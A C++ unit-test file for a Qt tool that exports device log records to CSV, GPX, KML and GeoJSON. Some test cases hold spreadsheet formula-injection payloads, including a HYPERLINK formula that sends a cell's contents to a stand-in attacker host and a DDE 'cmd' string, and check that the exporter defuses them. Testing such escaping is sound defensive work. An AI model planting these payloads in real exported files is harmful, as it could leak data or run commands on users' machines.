#include "Exceptions.h"
#include "ExportFormats.h"

#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QXmlStreamReader>
#include <algorithm>
#include <ctime>
#include <gtest/gtest.h>

namespace {

QByteArray ReadData(const QString& name) {
    QFile file(QStringLiteral(BRIMFOLD_TEST_DATA "/golden/") + name);
    EXPECT_TRUE(file.open(QIODevice::ReadOnly)) << name.toStdString();
    return file.readAll();
}

// The tricky reply under a fixed zone, so that the offsets in the files are those of Amsterdam.
class ExportFormats : public ::testing::Test {
protected:
    void SetUp() override {
        oldTz_ = qgetenv("TZ");
        hadTz_ = qEnvironmentVariableIsSet("TZ");
        qputenv("TZ", "Europe/Amsterdam");
        tzset();
        reply_ = ReadData(QStringLiteral("reply-tricky.json"));
    }
    void TearDown() override {
        if (hadTz_)
            qputenv("TZ", oldTz_);
        else
            qunsetenv("TZ");
        tzset();
    }

    QByteArray reply_;
    QByteArray oldTz_;
    bool hadTz_ = false;
};

struct FormatCase {
    ExportFormat format;
    const char* golden;
};

TEST_F(ExportFormats, TrickyReplyMatchesItsGoldenFile) {
    // clang-format off
    const FormatCase cases[] = {
        {ExportFormat::Csv,     "reply-tricky.csv"},
        {ExportFormat::Gpx,     "reply-tricky.gpx"},
        {ExportFormat::Kml,     "reply-tricky.kml"},
        {ExportFormat::GeoJson, "reply-tricky.geojson"},
    };
    // clang-format on
    for (const FormatCase& c : cases)
        EXPECT_EQ(exportReply(reply_, c.format).toStdString(), ReadData(QString::fromLatin1(c.golden)).toStdString())
            << c.golden;
    EXPECT_EQ(exportReply(reply_, ExportFormat::CsvExcel),
              "\xEF\xBB\xBF" + ReadData(QStringLiteral("reply-tricky.csv")));
}

TEST_F(ExportFormats, TimesCarryTheOffsetOfTheirDate) {
    // clang-format off
    const struct { const char* in; const char* local; const char* utc; } cases[] = {
        {"2024-03-05 13:05:09", "2024-03-05T13:05:09+01:00", "2024-03-05T12:05:09Z"},
        {"2024-07-05 13:05:09", "2024-07-05T13:05:09+02:00", "2024-07-05T11:05:09Z"},
        {"2024-03-31 02:30:00", "2024-03-31 02:30:00",       ""}, // skipped by the clock
        {"5 March",             "5 March",                   ""},
        {"",                    "",                          ""},
    };
    // clang-format on
    for (const auto& c : cases) {
        EXPECT_EQ(exportLocalTime(QString::fromLatin1(c.in)), QString::fromLatin1(c.local)) << c.in;
        EXPECT_EQ(exportUtcTime(QString::fromLatin1(c.in)), QString::fromLatin1(c.utc)) << c.in;
    }
}

// The text of the first element named element whose attribute "name" is field; the markup inside
// (KML's <value>) is read through. Fails the test when the document is not well-formed XML.
QString XmlField(const QByteArray& xml, const QString& element, const QString& field) {
    QXmlStreamReader reader(xml);
    QString found;
    while (!reader.atEnd()) {
        if (reader.readNext() == QXmlStreamReader::StartElement && reader.name() == element &&
            reader.attributes().value(QStringLiteral("name")) == field && found.isNull())
            found = reader.readElementText(QXmlStreamReader::IncludeChildElements);
    }
    EXPECT_FALSE(reader.hasError()) << reader.errorString().toStdString();
    return found;
}

// One record {"Lat":52,"Lon":5,"V":value} through CSV, GPX and GeoJSON: the cell of V in each.
struct CellCase {
    const char* value; // JSON text
    const char* csv;   // the CSV field as written
    const char* xml;   // GPX's field as an XML reader reads it; nullptr: no field
    QJsonValue json;   // GeoJSON's property
};

TEST(ExportFormatsText, EveryFormatWritesTheDecodedTypedValue) {
    const QString quoted = QStringLiteral("Geb\u00E4ude \"B\", 2e \u00E9tage");
    // clang-format off
    const CellCase cases[] = {
        // decoding: every escape, the quote too
        {R"j("Geb\u00e4ude \"B\", 2e étage")j", "\"Geb\xC3\xA4ude \"\"B\"\", 2e \xC3\xA9tage\"", "Geb\xC3\xA4ude \"B\", 2e \xC3\xA9tage", quoted},
        {R"j("C:\\x\/y")j",         "C:\\x/y",           "C:\\x/y",            QStringLiteral("C:\\x/y")},
        // null is no value; numbers and booleans keep their type
        {"null",                  "",                  nullptr,              QJsonValue::Null},
        {"-97",                   "-97",               "-97",                -97},
        {"7.50",                  "7.50",              "7.50",               7.5},
        {"true",                  "true",              "true",               true},
        {"1e400",                 "1e400",             "1e400",              QStringLiteral("1e400")},
        // a text a spreadsheet would run gets a quote before it; "-" only when it is no number
        {R"j("=HYPERLINK(\"http://evil.example/?\"&A1)")j", "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1)\"",
                                  "=HYPERLINK(\"http://evil.example/?\"&A1)", QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1)")},
        {R"j("+1+cmd|' /C calc'!A0")j", "'+1+cmd|' /C calc'!A0", "+1+cmd|' /C calc'!A0", QStringLiteral("+1+cmd|' /C calc'!A0")},
        {R"j("@SUM(A1)")j",         "'@SUM(A1)",         "@SUM(A1)",           QStringLiteral("@SUM(A1)")},
        {R"j("\tx")j",              "'\tx",              "\tx",                QStringLiteral("\tx")},
        {R"j("\rx")j",              "\"'\rx\"",          "\rx",                QStringLiteral("\rx")},
        {R"j("-x")j",               "'-x",               "-x",                 QStringLiteral("-x")},
        {R"j("-5,2")j",             "\"-5,2\"",          "-5,2",               QStringLiteral("-5,2")},
        // characters XML 1.0 cannot hold become U+FFFD there, and only there
        {R"j("a\u0001b\ufffec\uffffd")j", "a\x01" "b\xEF\xBF\xBE" "c\xEF\xBF\xBF" "d",
                                  "a\xEF\xBF\xBD" "b\xEF\xBF\xBD" "c\xEF\xBF\xBD" "d", QStringLiteral("a\u0001b\uFFFEc\uFFFFd")},
        {R"j("a<b & 'c'\n")j",      "\"a<b & 'c'\n\"",   "a<b & 'c'\n",        QStringLiteral("a<b & 'c'\n")},
    };
    // clang-format on
    for (const CellCase& c : cases) {
        SCOPED_TRACE(c.value);
        const QByteArray reply = QByteArray(R"({"Logs":[{"Lat":52,"Lon":5,"V":)") + c.value + "}]}";
        EXPECT_EQ(exportReply(reply, ExportFormat::Csv).toStdString(),
                  std::string("Lat,Lon,V\r\n52,5,") + c.csv + "\r\n");
        const QString xml =
            XmlField(exportReply(reply, ExportFormat::Gpx), QStringLiteral("field"), QStringLiteral("V"));
        if (c.xml)
            EXPECT_EQ(xml, QString::fromUtf8(c.xml));
        else
            EXPECT_TRUE(xml.isNull());
        QJsonParseError error;
        const QJsonDocument doc = QJsonDocument::fromJson(exportReply(reply, ExportFormat::GeoJson), &error);
        ASSERT_EQ(error.error, QJsonParseError::NoError);
        EXPECT_EQ(doc[QStringLiteral("features")][0][QStringLiteral("properties")][QStringLiteral("V")], c.json);
    }
    // --csv-raw: the cells as they are.
    ExportOptions raw;
    raw.csvRaw = true;
    EXPECT_EQ(exportReply(R"({"Logs":[{"V":"=1+2","W":"-x"}]})", ExportFormat::Csv, raw), "V,W\r\n=1+2,-x\r\n");
}

TEST(ExportFormatsText, CoordinatesHaveFixedDecimals) {
    // clang-format off
    const struct { double value; const char* text; } cases[] = {
        {-5e-05, "-0.00005"}, {52.123456, "52.123456"}, {5, "5"}, {1e-10, "0"}, {-179.9999999999, "-180"},
        {12.3456789012, "12.345678901"},
    };
    // clang-format on
    for (const auto& c : cases)
        EXPECT_EQ(fixedDecimal(c.value), c.text) << c.value;
    const QByteArray reply = R"({"Logs":[{"Lat":1E-4,"Lon":"-5e-05"}]})";
    EXPECT_TRUE(exportReply(reply, ExportFormat::Gpx).contains(R"(<trkpt lat="0.0001" lon="-0.00005">)"));
    EXPECT_TRUE(exportReply(reply, ExportFormat::Kml).contains("<coordinates>-0.00005,0.0001</coordinates>"));
    EXPECT_TRUE(exportReply(reply, ExportFormat::GeoJson).contains(R"("coordinates": [-0.00005, 0.0001])"));
}

// The record's own fields only, whole, in the Table page's order; the device fields in every record
// wherever they stand; only the first "Logs" array.
TEST(ExportFormatsText, RecordsCarryTheirOwnFieldsInTableOrder) {
    const QByteArray reply = R"({"Logs":[{"b":1,"a=b":2,"Gps":{"Fix":true},"Tags":["x"],"StationDT":"t","B":9},5],)"
                             R"("DevName":"late","devsn":"EUI","Logs":[{"z":1}]})";
    EXPECT_EQ(exportReply(reply, ExportFormat::Csv),
              "StationDT,_DevEUI,a=b,b,DevName,Gps.Fix,Tags[0]\r\nt,EUI,2,1,late,true,x\r\n,EUI,,,late,,\r\n");
}

TEST(ExportFormatsText, ProgressMayStopTheExport) {
    QByteArray reply = "{\"Logs\":[";
    for (int i = 0; i < 2000; ++i)
        reply += "{\"Lat\":52,\"Lon\":5},";
    reply += "{}]}";
    std::vector<int> told;
    ExportReader reader(reply, [&told](int permille) {
        told.push_back(permille);
        return told.size() < 5; // the first pass tells three times
    });
    EXPECT_THROW(writeExport(reader, ExportFormat::Gpx, {}, [](std::string_view) {}), ExportCancelled);
    ASSERT_EQ(told.size(), 5u);
    EXPECT_TRUE(std::is_sorted(told.begin(), told.end()));
    EXPECT_LE(told.back(), 1000);
    EXPECT_THROW(ExportReader("not json"), Exception);
    EXPECT_THROW(ExportReader("{\"a\":1} x"), Exception);
}

QString RunTool(const QString& program, const QStringList& args) {
    QProcess p;
    p.start(program, args);
    EXPECT_TRUE(p.waitForFinished(60000)) << program.toStdString();
    EXPECT_EQ(p.exitCode(), 0) << program.toStdString() << ": " << p.readAllStandardError().toStdString();
    return QString::fromUtf8(p.readAllStandardOutput());
}

// The feature counts ogrinfo reports, in the order of its layers.
QStringList FeatureCounts(const QString& path, const QStringList& extra = {}) {
    const QString out =
        RunTool(QStringLiteral("ogrinfo"), QStringList{"-ro", "-so", "-al"} + extra + QStringList{path});
    QStringList counts;
    for (const QString& line : out.split(QLatin1Char('\n')))
        if (line.startsWith(QLatin1String("Feature Count: ")))
            counts << line.mid(15).trimmed();
    return counts;
}

TEST_F(ExportFormats, RealReadersAcceptEveryFile) {
    const QStringList tools = {QStringLiteral("ogrinfo"), QStringLiteral("gpsbabel"), QStringLiteral("python3")};
    for (const QString& tool : tools)
        if (QStandardPaths::findExecutable(tool).isEmpty())
            GTEST_SKIP() << tool.toStdString() << " is not installed (scripts/setup --extra installs it)";
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    const auto write = [&](ExportFormat format, const QString& name) {
        QFile file(dir.filePath(name));
        EXPECT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(exportReply(reply_, format));
        return file.fileName();
    };
    // Two rows of the reply have a usable position; the CSV holds all five records.
    EXPECT_EQ(FeatureCounts(write(ExportFormat::Gpx, QStringLiteral("log.gpx"))),
              (QStringList{"0", "0", "1", "0", "2"})); // waypoints, routes, tracks, route and track points
    EXPECT_EQ(FeatureCounts(write(ExportFormat::Kml, QStringLiteral("log.kml"))), (QStringList{"2", "1"}));
    EXPECT_EQ(FeatureCounts(write(ExportFormat::GeoJson, QStringLiteral("log.geojson")),
                            {QStringLiteral("-where"), QStringLiteral("OGR_GEOMETRY='POINT'")}),
              QStringList{"2"});
    const QString csv = write(ExportFormat::Csv, QStringLiteral("log.csv"));
    EXPECT_EQ(FeatureCounts(csv), QStringList{"5"});

    const QString babel =
        RunTool(QStringLiteral("gpsbabel"), {"-i", "gpx", "-f", dir.filePath("log.gpx"), "-o", "csv", "-F", "-"});
    EXPECT_EQ(babel.count(QLatin1Char('\n')), 2) << babel.toStdString(); // one line per point

    // Numbers stay numbers for a GIS tool.
    for (const QString& name : {QStringLiteral("log.geojson"), QStringLiteral("log.kml")}) {
        const QString info = RunTool(QStringLiteral("ogrinfo"), {"-ro", "-so", "-al", dir.filePath(name)});
        EXPECT_TRUE(info.contains(QLatin1String("Rssi: Integer"))) << info.toStdString();
        EXPECT_TRUE(info.contains(QLatin1String("Snr: Real"))) << info.toStdString();
    }

    // Every cell read back as written: python's csv module, with the record's decoded values.
    const QString cells =
        RunTool(QStringLiteral("python3"), {"-c",
                                            "import csv,json,sys; print(json.dumps(list(csv.reader(open(sys.argv[1], "
                                            "newline='', encoding='utf-8')))))",
                                            csv});
    const QJsonArray rows = QJsonDocument::fromJson(cells.toUtf8()).array();
    ASSERT_EQ(rows.size(), 6);
    const QJsonArray header = rows[0].toArray();
    EXPECT_EQ(header[0].toString(), QStringLiteral("StationDT"));
    for (const QJsonValue& row : rows)
        EXPECT_EQ(row.toArray().size(), header.size());
    const auto cell = [&](int row, const QString& name) {
        for (int c = 0; c < header.size(); ++c)
            if (header[c].toString() == name)
                return rows[row][c].toString();
        return QStringLiteral("(no column)");
    };
    EXPECT_EQ(cell(1, QStringLiteral("DevName")), QStringLiteral("Vrachtwagen \"Noord\" 7"));
    EXPECT_EQ(cell(2, QStringLiteral("Lon")), QString()); // null
    EXPECT_EQ(cell(2, QStringLiteral("Rssi")), QStringLiteral("-105"));
    EXPECT_EQ(cell(1, QStringLiteral("Cnt")), QStringLiteral("(no column)"));
}

} // namespace
